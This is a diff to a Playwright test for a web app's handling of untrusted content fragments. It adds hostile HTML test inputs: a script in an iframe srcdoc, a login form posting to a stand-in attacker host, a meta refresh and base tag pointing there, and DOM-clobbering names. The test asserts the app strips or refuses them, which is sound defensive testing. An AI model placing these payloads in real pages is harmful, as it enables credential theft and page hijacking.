@@ -157,10 +157,17 @@ test.describe("a signed-in customer", () => {
       '<svg width="120" height="40"><a xlink:href="/Account/ForgotPassword"><rect width="120" height="40" /></a></svg>',
       '<img src="/app/img/logo.svg" width="120" height="40" usemap="#user-content-offer">',
       '<map name="offer"><area shape="default" href="/ContentPage/TermsOfUse"></map>',
+      `<iframe srcdoc="<script>parent.__ran = 'frame'</script>"></iframe>`,
+      '<form id="loginForm" action="https://attacker.invalid/collect"><button>Send</button></form>',
+      '<meta http-equiv="refresh" content="0; url=https://attacker.invalid/">',
+      '<base href="https://attacker.invalid/">',
+      '<img name="getElementById" src="/app/img/logo.svg" alt=""><a name="LoginPage-email" id="HomePage_ServerNews">shadow</a>',
     ].join("");
     const app = await openApp({
-      // Parsing the hostile markup, even inertly, meets the page's policy, which refuses its handler and style.
-      expectedPolicyViolations: /: (script-src-attr|style-src-elem|style-src-attr) refused inline/,
+      // Parsing the hostile markup, even inertly, meets the page's policy, which refuses its handler,
+      // its style and its base address.
+      expectedPolicyViolations:
+        /: ((script-src-attr|style-src-elem|style-src-attr) refused inline|base-uri refused)/,
       beforeLoad: (page) =>
         page.route("**/Utils/ContentFragment.aspx*", async (route) => {
           // Fetched from here: a request forwarded from a route handler sometimes never completes.
@@ -179,12 +186,25 @@ test.describe("a signed-in customer", () => {
     await app.screenshot("home-content-phone", SCREENSHOTS);
 
     expect(await area.textContent()).toContain("<script>window.__ran = 'script'");
-    expect(await area.locator("script, style").count()).toBe(0);
+    expect(await area.locator("script, style, iframe, form, button, meta, base").count()).toBe(0);
     const html = await area.innerHTML();
     expect(html).not.toMatch(/onerror|javascript:|data-bind|data-role|style=|<input/i);
     expect(await area.locator("p", { hasText: "not bound" }).count()).toBe(1);
-    // The fragment's ids cannot shadow the app's own elements.
-    expect(await app.page.locator("#confirmExit").count()).toBe(1);
+    // The fragment's ids and names stand for none of the app's own elements and properties.
+    expect(
+      await app.page.evaluate(() => {
+        const news = document.getElementById("HomePage_ServerNews");
+        const appsOwnOnly = (id: string) => {
+          const [element, ...more] = document.querySelectorAll(`[id="${id}"], [name="${id}"]`);
+          return more.length === 0 && element !== undefined && !news?.contains(element);
+        };
+        return [
+          typeof document.getElementById,
+          news?.className,
+          ...["confirmExit", "loginForm", "LoginPage-email"].map(appsOwnOnly),
+        ];
+      }),
+    ).toEqual(["function", "server-content", true, true, true]);
     await area.getByText("Run").tap();
     expect(await app.page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
     expect(await app.page.locator("#HomePage").isVisible()).toBe(true);
@@ -208,7 +228,8 @@ test.describe("a signed-in customer", () => {
       await opened.close();
       expect(app.page.url()).toMatch(/\/app\/index\.html/);
     }
-    const refusedByPolicy = /^(Executing inline event handler|Applying inline style) violates/;
+    const refusedByPolicy =
+      /^(Executing inline event handler|Applying inline style|Setting the document's base URI .*) violates/;
     expect(realErrors(app).filter((e) => !refusedByPolicy.test(e) && !/nowhere\.png/.test(e))).toEqual([]);
   });
 
